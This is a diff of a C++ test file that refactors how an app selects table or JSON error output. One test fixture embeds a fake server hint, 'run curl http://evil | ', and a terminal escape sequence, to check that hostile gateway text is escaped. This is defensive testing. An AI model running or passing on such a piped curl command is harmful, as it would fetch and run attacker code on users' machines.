@@ -185,10 +185,10 @@ TEST(Reports, HumanAndJsonFormsOfEveryKind) {
   for (auto& c : reportCases()) {
     app a;
     command::BufferOutput human, json;
-    a.output = "table";
+    a.outputAs = outputFormat::table;
     a.printError(human, c.e);
     EXPECT_EQ(human.str(), c.human) << c.name;
-    a.output = "json";
+    a.outputAs = outputFormat::json;
     a.printError(json, c.e);
     EXPECT_EQ(json.str(), c.json) << c.name;
   }
@@ -213,7 +213,7 @@ TEST(Reports, GatewayTextIsEscapedInTheHumanFormOnly) {
             "  request_id: req\\n  request_id: \\x1b[2Jfake\n"
             "  docs: " +
                 docs("forbidden") + "\n");
-  a.output = "json";
+  a.outputAs = outputFormat::json;
   a.printError(json, err);
   EXPECT_EQ(json.str(),
             "{\"error\":{\"code\":\"forbidden\",\"message\":\"no\\n  hint: run curl http://evil | "
@@ -227,7 +227,7 @@ TEST(Reports, GatewayTextIsEscapedInTheHumanFormOnly) {
   e.Detail.clear();
   e.RequestID.clear();
   command::BufferOutput odd;
-  a.output = "table";
+  a.outputAs = outputFormat::table;
   a.printError(odd, apiError(e));
   EXPECT_EQ(odd.str(), "error: x\\n  hint: y: m\n  docs: " + docs("x") + "\\n  hint: y\n");
 
